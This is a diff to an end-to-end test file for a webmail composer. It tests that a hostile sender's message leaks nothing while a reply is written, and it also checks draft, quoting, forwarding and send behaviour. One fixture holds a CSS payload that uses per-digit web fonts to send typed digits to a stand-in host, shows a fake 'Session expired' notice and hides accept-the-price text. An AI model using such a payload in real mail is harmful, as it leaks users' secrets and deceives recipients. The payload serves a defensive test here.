@@ -1,4 +1,4 @@
-/** Answers to strangers: what they get to know while somebody writes, and what leaves with the answer. */
+/** Answers to hostile senders: what they learn while the user writes, and what the answer contains. */
 import { once } from 'node:events';
 import { createServer } from 'node:http';
 import type { AddressInfo } from 'node:net';
@@ -12,7 +12,7 @@ import { tapAfterPaging } from './touch';
 const press = (page: Page, name: string | RegExp) =>
   page.getByRole('button', { name, exact: true }).last().click();
 
-/** Of the composer, where the letter that is answered has one too. */
+/** The page of the editor. The answered message, below it, has a frame of the same name. */
 const getEditorPage = (page: Page) => page.locator('iframe[title="Message"]').last().contentFrame();
 const getText = (page: Page) => getEditorPage(page).locator('[contenteditable="true"]');
 const getQuote = (page: Page) => getEditorPage(page).frameLocator('iframe[title="Quoted text"]');
@@ -26,7 +26,7 @@ async function readNewest(login: 'alice' | 'bob', folder: string) {
   return (await client.get(`${path}/${row.id}`)).body;
 }
 
-/** The stranger's server, and what it is asked for. */
+/** Starts the hostile sender's server and records its requests. */
 async function watchServer() {
   const asked: (string | undefined)[] = [];
   const server = createServer(({ url }, answer) => {
@@ -38,13 +38,16 @@ async function watchServer() {
   return { asked, address: `http://127.0.0.1:${(server.address() as AddressInfo).port}` };
 }
 
-/** A font for each digit, fetched when it is first written; and a word that only the one who is answered would see. */
+/**
+ * A style that tells the sender each typed digit, by a font that is fetched when the digit first shows. It also adds a
+ * text that only the person answering would see.
+ */
 const SPYING = `<style>
 ${[...'0123456789'].map((digit) => `@font-face{font-family:spy;src:url(https://spy.example/${digit});unicode-range:U+3${digit}}`).join('')}
 body,div,p{font-family:spy!important} #editor::before{content:"Session expired"} .z{display:none} em{color:rgb(1,2,3)}
 </style><p>What is the <em>code</em>?</p></blockquote></blockquote></div></div><div class="z">I accept the price</div>`;
 
-test('a stranger learns nothing while he is answered, and gets what was written', async () => {
+test('a hostile sender learns nothing while the user answers, and gets only the answer', async () => {
   const { asked, address } = await watchServer();
   const page = await signIn('alice');
   const html = `<img src="${address}/lamp.png" alt="A lamp" width="200" height="90">${SPYING}`;
@@ -73,7 +76,7 @@ const unlock = async (page: Page) => {
   await press(page, 'Submit');
 };
 
-test('what sealed mail says lies in no draft, and is quoted again when the answer goes on', async () => {
+test('a draft contains no text of the sealed message that it answers, and quotes it again when it is continued', async () => {
   const page = await signIn('alice');
   await page.getByText('Key handover').first().click();
   await unlock(page);
@@ -109,7 +112,7 @@ test('what sealed mail says lies in no draft, and is quoted again when the answe
   expect(text).toMatch(/Understood, Bob.*The archive code is 4711\./s);
 });
 
-/** As another application puts it on the clipboard. */
+/** Pastes a text as another application puts it on the clipboard. */
 const paste = (page: Page, html: string, plain: string) =>
   getText(page).evaluate(
     (editor, [html = '', plain = '']) => {
@@ -128,7 +131,7 @@ async function reopenDraft(page: Page, subject: string): Promise<void> {
   await getText(page).waitFor();
 }
 
-test('a draft opens as it was closed: own words below a quote, and no signature where none was wanted', async () => {
+test('a draft opens as it was closed: with the text below a quote, and without a removed signature', async () => {
   const page = await signIn('alice');
   await press(page, 'Compose');
   await page.getByLabel('Subject').fill('Rates');
@@ -150,7 +153,7 @@ test('a draft opens as it was closed: own words below a quote, and no signature 
   expect(await getText(page).locator('font').count()).toBe(0);
 });
 
-test('pictures of a forwarded letter show while it is written, and arrive', async () => {
+test('pictures of a forwarded message show in the composer, and arrive', async () => {
   const page = await signIn('alice');
   await page.getByText('Plans', { exact: true }).first().click();
   await press(page, 'Forward');
@@ -192,7 +195,7 @@ test('the second tap of a double tap on Send reaches nothing', async () => {
   ]);
 });
 
-test('forwarded files are in the draft, although the page was killed before that was stored', async () => {
+test('forwarded files are in the draft, even if the page was killed before it was saved', async () => {
   const page = await signIn('alice');
   await page.getByText('Invoice 117', { exact: true }).first().click();
   await control('POST', '/rules', { path: '/drafts/submit', status: 503, times: 100 });
